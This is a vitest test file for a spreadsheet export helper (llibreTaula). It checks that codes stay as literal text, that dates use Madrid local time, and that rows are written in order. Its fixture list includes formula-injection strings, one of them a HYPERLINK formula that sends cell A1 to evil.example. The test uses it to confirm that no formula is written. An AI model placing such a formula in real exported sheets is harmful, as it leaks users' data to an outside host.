/*
 * Checks llibreTaula, which writes rows of texts, numbers and moments as a workbook, with the
 * emphasis on codes staying exactly as given. The blobs are mostly saved and reopened by obre,
 * which returns the exceljs sheet together with the raw sheet XML, and one test sends the file
 * through llegeixTaula, as an import would. Date cells depend on the local time zone, so the whole
 * file runs in Europe/Madrid and the former setting is put back at the end.
 */
import { DOMParser } from '@xmldom/xmldom';
import ExcelJS from 'exceljs';
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createHash } from 'node:crypto';
import { afterAll, describe, expect, it, vi } from 'vitest';
import { columna, llibreTaula, MIME_XLSX, serialLocal, type CelaTaula } from '../../src/excel/taula';
import { llegeixTaula } from '../../src/fitxers';

// local time that is not UTC, with summer time: a date cell must hold the clock's time
const TZ = process.env.TZ;
process.env.TZ = 'Europe/Madrid';
afterAll(() => {
  // Assigning undefined to an environment variable would store the word "undefined", so a zone
  // that was not set has to be deleted instead.
  if (TZ === undefined) delete process.env.TZ;
  else process.env.TZ = TZ;
});

/**
 * Unlike a look through exceljs alone, the raw XML in full shows how each cell is typed and which
 * elements are really in the sheet.
 */
async function obre(b: Blob) {
  const f = join(mkdtempSync(join(tmpdir(), 'quilvaro-taula-')), 'taula.xlsx');
  writeFileSync(f, new Uint8Array(await b.arrayBuffer()));
  expect(execFileSync('unzip', ['-t', f]).toString()).toMatch(/No errors detected/);
  const wb = new ExcelJS.Workbook();
  await wb.xlsx.readFile(f);
  const full = execFileSync('unzip', ['-p', f, 'xl/worksheets/sheet1.xml']).toString();
  return { ws: wb.worksheets[0], full, f };
}

// codes a spreadsheet changes when it guesses (numbers, formulas, dates), and other hard cells
const CODIS = [
  '0012345678905',
  '036000291452',
  '+34600111222',
  '=1+1',
  '=HYPERLINK("https://evil.example/?d="&A1;"Obre")',
  '-2+3',
  '@SUM(1+1)',
  "'=1",
  '1E5',
  '2026-03-05',
  'TRUE',
  'A & <b> "c"',
  'dues\nlínies',
  '  blancs  ',
];
// 24 December 2026 17:29:05 and 1 July 2026 08:00 in Madrid (UTC+1 and UTC+2)
const HIVERN = Date.UTC(2026, 11, 24, 16, 29, 5);
const ESTIU = Date.UTC(2026, 6, 1, 6, 0, 0);

describe('a table as a workbook', () => {
  it('codes are exactly the codes, counts numbers, moments dates in local time; header frozen, columns sized', async () => {
    // Even rows take the winter moment and odd rows the summer one, so both UTC offsets are
    // covered. The last column mixes positive, zero, negative and fractional numbers.
    const files: CelaTaula[][] = CODIS.map((c, i) => [
      { moment: i % 2 ? ESTIU : HIVERN },
      c,
      i + 1,
      i === 3 ? 2.5 : 1 - i,
    ]);
    const b = await llibreTaula('Historial', ['Data', 'Codi', 'Vegades', 'Quantitat'], files);
    expect(b.type).toBe(MIME_XLSX);
    const { ws, full } = await obre(b);
    expect(ws.name).toBe('Historial');
    // exceljs numbers cells from 1, which leaves index 0 of the row's values undefined.
    expect(ws.getRow(1).values).toEqual([undefined, 'Data', 'Codi', 'Vegades', 'Quantitat']);
    expect(ws.getRow(1).getCell(1).font).toMatchObject({ bold: true });
    CODIS.forEach((c, i) => {
      const r = ws.getRow(i + 2);
      expect(r.getCell(2).value).toBe(c);
      expect(r.getCell(2).numFmt).toBe('@');
      expect(r.getCell(3).value).toBe(i + 1);
      expect(r.getCell(4).value).toBe(i === 3 ? 2.5 : 1 - i);
      // a date cell's value carries the clock's fields as UTC ones
      const d = r.getCell(1).value as Date;
      expect(d).toBeInstanceOf(Date);
      // The summer moment is 06:00 UTC, but the cell has to show 08:00, the time on a clock in
      // Madrid.
      expect(d.toISOString()).toBe(i % 2 ? '2026-07-01T08:00:00.000Z' : '2026-12-24T17:29:05.000Z');
    });
    // every code an inline string, never a number or a formula
    const doc = new DOMParser().parseFromString(full, 'text/xml');
    const cels = Array.from(doc.getElementsByTagName('c')).filter(
      (c) => /^B\d+$/.test(c.getAttribute('r')!) && c.getAttribute('r') !== 'B1',
    );
    expect(cels.map((c) => c.getAttribute('t'))).toEqual(CODIS.map(() => 'inlineStr'));
    // Even a code such as =1+1 must not produce a formula element anywhere in the sheet.
    expect(doc.getElementsByTagName('f')).toHaveLength(0);
    expect(ws.views[0]).toMatchObject({ state: 'frozen', ySplit: 1, topLeftCell: 'A2' });
    // Fourteen codes plus the header make 15 rows, and the filter covers exactly those.
    expect(full).toContain('<autoFilter ref="A1:D15"/>');
    // as wide as the longest content (plus room), within bounds
    expect([1, 2, 3, 4].map((c) => ws.getColumn(c).width)).toEqual([18, 50, 9, 11]);
  });

  it('the project’s own table reader gives the codes back, as the import dialog reads them', async () => {
    const b = await llibreTaula(
      'Comprovació',
      ['Codi', 'Nom', 'Estat', 'Vegades'],
      CODIS.map((c) => [c, 'nom ' + c, 'Falta', 0]),
    );
    const { f } = await obre(b);
    const t = await llegeixTaula({
      name: 'comprovacio.xlsx',
      arrayBuffer: async () => new Uint8Array(readFileSync(f)).buffer,
    } as never);
    // The comparison is exact, so the line break inside one code and the spaces around another
    // must survive the round trip.
    expect(t.slice(1).map((r) => r[0])).toEqual(CODIS);
  });

  it('an empty table is its header; a long name is cut; moments outside a spreadsheet’s dates are left empty', async () => {
    const { ws, full } = await obre(
      await llibreTaula('Un nom de full molt més llarg que trenta-un caràcters', ['Codi', 'Data'], []),
    );
    // Cut at 31 characters, the limit for a sheet name.
    expect(ws.name).toBe('Un nom de full molt més llarg q');
    expect(ws.rowCount).toBe(1);
    expect(full).toContain('<autoFilter ref="A1:B1"/>');
    // NaN and Infinity have no numeric form in a sheet, and the year 1800 lies before the first
    // spreadsheet date; such cells are left empty rather than written as zero or as text.
    const buits = await obre(
      await llibreTaula(
        'F',
        ['Data', 'N'],
        [
          [{ moment: NaN }, NaN],
          [{ moment: Date.UTC(1800, 0, 1) }, Infinity],
        ],
      ),
    );
    expect([buits.ws.getCell('A2').value, buits.ws.getCell('B2').value, buits.ws.getCell('A3').value]).toEqual([
      null,
      null,
      null,
    ]);
  });

  it('many rows are written a slice at a time, every row once, in order', async () => {
    // Counts the calls to the optional last argument, which llibreTaula runs between slices. The
    // test asks for at least three over 1234 rows, so the slice size can change within that bound.
    let pausas = 0;
    const n = 1234;
    const b = await llibreTaula(
      'F',
      ['Codi'],
      Array.from({ length: n }, (_, i) => ['C' + i]),
      async () => void pausas++,
    );
    expect(pausas).toBeGreaterThanOrEqual(3);
    const { ws } = await obre(b);
    expect(ws.rowCount).toBe(n + 1);
    // Comparing the full list in order reveals a row lost, repeated or swapped at the border
    // between two slices.
    expect(Array.from({ length: n }, (_, i) => ws.getCell(`A${i + 2}`).value)).toEqual(
      Array.from({ length: n }, (_, i) => 'C' + i),
    );
  });

  it('gives the bytes that the writer gave when it joined the sheet into one array', async () => {
    const textos = [
      '=1+1',
      'diu "hola"; adéu',
      'dues\r\nlínies',
      '😀 emoji',
      'sol \uD800 surrogat',
      '  blancs  ',
      '0012345678905',
      'A & <b> "c"',
      '',
    ];
    // Row i of this array is sheet row i + 2. The nine texts rotate with i appended, so hard cases
    // fall at many different places in the slices.
    const files = Array.from({ length: 1234 }, (_, i): CelaTaula[] => [
      { moment: Date.UTC(2026, 11, 24, 16, 29) + i * 3_600_000 },
      textos[i % textos.length] + i,
      i % 5 ? i : 2.5,
      textos[(i * 7) % textos.length],
    ]);
    // the archive's entries carry the moment they were written
    vi.useFakeTimers({ toFake: ['Date'] });
    // A ZIP entry records its time, so the clock has to stand still for the bytes to repeat. Only
    // Date is faked, which leaves real timers running for any pause in the writer. The hash also
    // depends on the Madrid zone, because the date cells hold local time.
    vi.setSystemTime(new Date(Date.UTC(2026, 2, 5, 14, 7, 30)));
    let b: Blob;
    try {
      b = await llibreTaula('Historial', ['Data', 'Codi', 'Vegades', 'Nota'], files);
    } finally {
      // In a finally block, so that a failed write does not leave later tests with a frozen clock.
      vi.useRealTimers();
    }
    const bytes = new Uint8Array(await b.arrayBuffer());
    // the SHA-256 of what the writer gave for this table before it wrote in slices
    expect(createHash('sha256').update(bytes).digest('hex')).toBe(
      '196d3d5fbf329dad184469dc1b6266a79e658b41c98cb0077c2f7a8be1584fc4',
    );
    const { ws } = await obre(b);
    expect(ws.rowCount).toBe(1235);
    // B1235 is i = 1233, a multiple of nine, so it is "=1+1" followed by 1233. B6 is i = 4, whose
    // lone surrogate exceljs shows in its escaped form, and C7 is i = 5, where the multiple of
    // five gives 2.5.
    expect([ws.getCell('B1235').value, ws.getCell('B6').value, ws.getCell('C7').value]).toEqual([
      '=1+11233',
      'sol _xD800_ surrogat4',
      2.5,
    ]);
  });

  it('column letters and serial days', () => {
    // Indexes start at 0 and there is no zero digit: after Z (25) comes AA (26), and after ZZ
    // (701) comes AAA.
    expect([0, 25, 26, 27, 51, 52, 701, 702].map(columna)).toEqual(['A', 'Z', 'AA', 'AB', 'AZ', 'BA', 'ZZ', 'AAA']);
    // 1900-03-01 is day 61; 24 December 2026 at noon in Madrid is day 46380.5
    expect(serialLocal(Date.UTC(2026, 11, 24, 11, 0))).toBe(46380.5);
    // In 1900 Madrid's clock ran about a quarter of an hour behind UTC, so this moment is still 28
    // February there, before day 61, and gives null.
    expect(serialLocal(Date.UTC(1900, 1, 28, 23, 0))).toBeNull();
  });
});
